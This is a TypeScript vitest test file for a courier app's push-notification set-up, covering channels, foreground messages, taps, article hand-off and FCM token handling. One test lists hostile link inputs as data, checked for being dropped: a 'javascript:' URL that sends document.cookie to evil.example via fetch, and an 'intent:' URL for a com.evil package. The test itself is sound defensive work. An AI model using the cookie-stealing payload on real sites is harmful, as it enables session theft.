/*
 * Exercises `initPushes` from channel creation to logout against in-memory storage and fake
 * plugins. Messages, taps and token refreshes are injected through the fakes, and the results are
 * read back from the scheduled notifications, the stored token, the article stream and the printed
 * lines. The handlers run asynchronously, so `settle` has to come between an injected event and
 * the check of its effect.
 */
import { describe, expect, it } from 'vitest';
import { DateTime } from '../domain/base/date_time';
import { memoryTavoLocal } from '../local_store/tavo_local_memory_test_fakes';
import { initPushes } from './init_pushes';
import { NOTIFICATION_CHANNELS } from './notification_utils';
import { fakePushSetUp, settle } from './push_test_fakes';
import { notificationIdFor } from './tavo_push_service';

/**
 * Runs the whole set-up on fresh fakes, so no channel, token or count carries over between tests.
 * `sends` is returned as a function because a plain number would be copied at return time and miss
 * the uploads that follow.
 */
async function started() {
  const setUp = await fakePushSetUp();
  const { local } = await memoryTavoLocal();
  let sends = 0;
  const tokenSender = () => ({
    sendPushToken: () => {
      sends += 1;
      return Promise.resolve();
    },
  });
  await initPushes(local, {
    notifications: setUp.notifications,
    push: setUp.push,
    tokenSender,
    print: (line) => setUp.lines.push(line),
  });
  await settle();
  return { ...setUp, local, sends: () => sends };
}

describe('initPushes', () => {
  it('creates the five channels in their order, each with its own sound, before the service is ready', async () => {
    const { localPlugin, lines } = await started();
    expect(localPlugin.channels.map((channel) => channel.id)).toEqual([...NOTIFICATION_CHANNELS]);
    expect(localPlugin.channels[3]).toEqual({
      id: 'tavo_channel_news_article',
      name: 'tavo_channel_news_article title',
      description: 'tavo_channel_news_article description',
      importance: 4,
      sound: 'tavo_channel_news_article',
      vibration: true,
      lights: false,
    });
    expect(lines).toContain('[INIT_FCM] FCM is ready.');
  });

  it.each(NOTIFICATION_CHANNELS)(
    'shows a foreground message on %s as a local notification there',
    async (channel) => {
      const { pushPlugin, localPlugin } = await started();
      // Counted before the message arrives, so the last check proves that posting to a channel
      // made at set-up creates no further one.
      const created = localPlugin.channels.length;
      const data = { channelId: channel, NewsArticleId: '5' };
      pushPlugin.receive({ id: `message-${channel}`, title: 'New order', body: 'Pizzeria 3', data });
      await settle();
      expect(localPlugin.scheduled).toEqual([
        {
          id: notificationIdFor(`message-${channel}`),
          title: 'New order',
          body: 'Pizzeria 3',
          extra: { payload: JSON.stringify(data) },
          channelId: channel,
          smallIcon: 'ic_directions_car_black_24dp',
        },
      ]);
      expect(localPlugin.channels).toHaveLength(created);
    },
  );

  it('shows nothing for a data-only message', async () => {
    const { pushPlugin, localPlugin } = await started();
    pushPlugin.receive({ id: 'data-only', data: { NewsArticleId: '5' } });
    // Without this wait the empty list would prove nothing, since a notification might still be on
    // its way.
    await settle();
    expect(localPlugin.scheduled).toEqual([]);
  });

  it('shows nothing once the push service is disposed', async () => {
    const { pushPlugin, localPlugin, push } = await started();
    await push.dispose();
    pushPlugin.receive({ id: 'late', title: 't', body: 'b', data: {} });
    await settle();
    expect(localPlugin.scheduled).toEqual([]);
  });

  it('gives one message one notification id and two messages two', async () => {
    const { pushPlugin, localPlugin } = await started();
    pushPlugin.receive({ id: 'a', title: 't', body: 'b', data: {} });
    pushPlugin.receive({ id: 'a', title: 't', body: 'b', data: {} });
    pushPlugin.receive({ id: 'b', title: 't', body: 'b', data: {} });
    await settle();
    // The repeated message is posted again rather than skipped: three entries arrive, the first
    // two sharing an id. On Android a notification posted under an id already showing replaces it,
    // so a redelivered message does not pile up.
    const [first, again, other] = localPlugin.scheduled.map((each) => each.id);
    expect(first).toBe(again);
    expect(other).not.toBe(first);
    for (const id of [first, other]) expect(id).toBeGreaterThanOrEqual(0);
  });

  it('posts a message without a channel on the default one, and makes a channel it does not know', async () => {
    const { pushPlugin, localPlugin } = await started();
    pushPlugin.receive({ id: 'none', title: 't', body: 'b', data: {} });
    pushPlugin.receive({ id: 'other', title: 't', body: 'b', data: { channelId: 'promo' } });
    await settle();
    expect(localPlugin.scheduled.map((each) => each.channelId)).toEqual(['tavo_channel_default', 'promo']);
    // Being last in the list shows that `promo` was added after the set-up channels, with a
    // generic name and description in place of the per-channel texts.
    expect(localPlugin.channels.at(-1)).toMatchObject({
      id: 'promo',
      name: 'Tavo Courier message',
      description: 'Tavo Courier message channel',
      importance: 5,
    });
  });

  it('hands over the article of a tapped news notification to a listener that subscribes later', async () => {
    const { pushPlugin, localPlugin, notifications } = await started();
    pushPlugin.receive({
      id: 'news',
      title: 'News',
      body: 'Read it',
      data: { channelId: 'tavo_channel_news_article', NewsArticleId: '17' },
    });
    await settle();
    // Nobody is subscribed yet at this point, so the article id has to be held until a listener
    // comes. The check below follows `subscribe` without a wait, which means the held id is
    // delivered during the subscription itself.
    localPlugin.tap(notificationIdFor('news'));
    await settle();
    const received: string[] = [];
    notifications.openArticleClick.subscribe((id) => received.push(id));
    expect(received).toEqual(['17']);
  });

  it('acts on an opened message: its https link first, then its article', async () => {
    const { pushPlugin, opener, notifications } = await started();
    const order: string[] = [];
    notifications.openArticleClick.subscribe((id) => order.push(`article ${id}`));
    const open = opener.open.bind(opener);
    // Wrapped so that links and articles land in one array; two separate lists could not show
    // which came first. The bound original still runs, so the fake opener behaves as before.
    opener.open = (url) => {
      order.push(`link ${url}`);
      return open(url);
    };
    pushPlugin.tap({
      id: 'opened',
      data: { notificationUrlParam: 'https://tavo.example/promo', NewsArticleId: '9' },
    });
    await settle();
    expect(order).toEqual(['link https://tavo.example/promo', 'article 9']);
  });

  it.each([
    ['javascript:', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
    ['http:', 'http://tavo.example/promo?code=secret'],
  ])('does not open a %s link from an opened message or a tapped notification', async (scheme, url) => {
    const { pushPlugin, localPlugin, opener, lines, notifications } = await started();
    const articles: string[] = [];
    notifications.openArticleClick.subscribe((id) => articles.push(id));
    const data = { channelId: 'tavo_channel_default', notificationUrlParam: url, NewsArticleId: '4' };
    // The same data takes both routes to a link: a message opened directly, and a foreground
    // message shown locally and then tapped. Hence two articles and two dropped-link lines below.
    pushPlugin.tap({ id: 'opened', data });
    pushPlugin.receive({ id: 'shown', title: 't', body: 'b', data });
    await settle();
    localPlugin.tap(notificationIdFor('shown'));
    await settle();
    expect(opener.opened).toEqual([]);
    // Dropping the link does not stop the rest of the handling: the article is still announced on
    // both routes.
    expect(articles).toEqual(['4', '4']);
    expect(lines.filter((line) => line === `[PUSH] link dropped: ${scheme} is not https`)).toHaveLength(2);
    // The printed line names the scheme alone, because the rest of a URL can carry private values
    // such as the `code` parameter in the last row.
    expect(lines.join('\n')).not.toContain('secret');
    expect(lines.join('\n')).not.toContain('cookie');
  });

  it('keeps the set-up token for the next profile fetch and sends a refreshed one at once, never printing either', async () => {
    const { pushPlugin, local, sends, lines } = await started();
    expect(local.fcmToken.get()?.token).toBe('token-at-set-up');
    // The set-up stores the token without uploading it.
    expect(sends()).toBe(0);

    const sent = DateTime.local(2026, 12, 1, 9);
    // Marks the token as already sent, so the refresh below has a date to clear. A refresh counts
    // as unsent even when the token is unchanged: the date goes and one upload follows.
    await local.setFcmToken('token-at-set-up', sent, true);
    pushPlugin.refreshToken('token-at-set-up');
    await settle();
    expect(local.fcmToken.get()?.lastSentDate).toBeUndefined();
    expect(sends()).toBe(1);

    pushPlugin.refreshToken('token-refreshed');
    await settle();
    expect(local.fcmToken.get()?.token).toBe('token-refreshed');
    expect(sends()).toBe(2);
    // Covers both tokens over the whole run, set-up included.
    expect(lines.join('\n')).not.toMatch(/token-(at-set-up|refreshed)/);
  });

  it('keeps the stored send date when the set-up reads the token already sent', async () => {
    const setUp = await fakePushSetUp();
    const { local } = await memoryTavoLocal();
    const sent = DateTime.local(2026, 12, 1, 9);
    await local.setFcmToken('token-at-set-up', sent, true);
    await initPushes(local, {
      ...setUp,
      tokenSender: () => ({ sendPushToken: () => Promise.resolve() }),
      print: () => undefined,
    });
    await settle();
    // Reading an unchanged token at set-up differs from a refresh event with the same token, which
    // clears the date; here the date survives.
    expect(local.fcmToken.get()?.lastSentDate).toEqual(sent);
  });

  it('finishes the set-up when no token can be read, and still takes later tokens', async () => {
    const setUp = await fakePushSetUp();
    const { local } = await memoryTavoLocal();
    // An `Error` in place of a token makes the fake's token read fail.
    setUp.pushPlugin.nextToken = new Error('SERVICE_NOT_AVAILABLE');
    await initPushes(local, {
      ...setUp,
      tokenSender: () => ({ sendPushToken: () => Promise.resolve() }),
      print: () => undefined,
    });
    // The `print` passed above discards its lines, so this one arrives through the output of the
    // fake set-up itself.
    expect(setUp.lines).toContain('[INIT_FCM] FCM is ready.');
    setUp.pushPlugin.refreshToken('late-token');
    await settle();
    expect(local.fcmToken.get()?.token).toBe('late-token');
  });

  it('gives the token up at logout and stores and uploads the new one for the next courier', async () => {
    const { push, pushPlugin, local, sends } = await started();
    expect(local.fcmToken.get()?.token).toBe('token-at-set-up');
    // Set before the logout call, so that the token read after unregistering is already the new
    // one.
    pushPlugin.nextToken = 'token-after-logout';
    await push.unregisterAtLogout();
    await settle();
    expect(pushPlugin.unregistered).toBe(1);
    expect(local.fcmToken.get()?.token).toBe('token-after-logout');
    expect(local.fcmToken.get()?.lastSentDate).toBeUndefined();
    // The set-up uploads nothing, so this single upload belongs to the token obtained after the
    // logout.
    expect(sends()).toBe(1);
  });
});

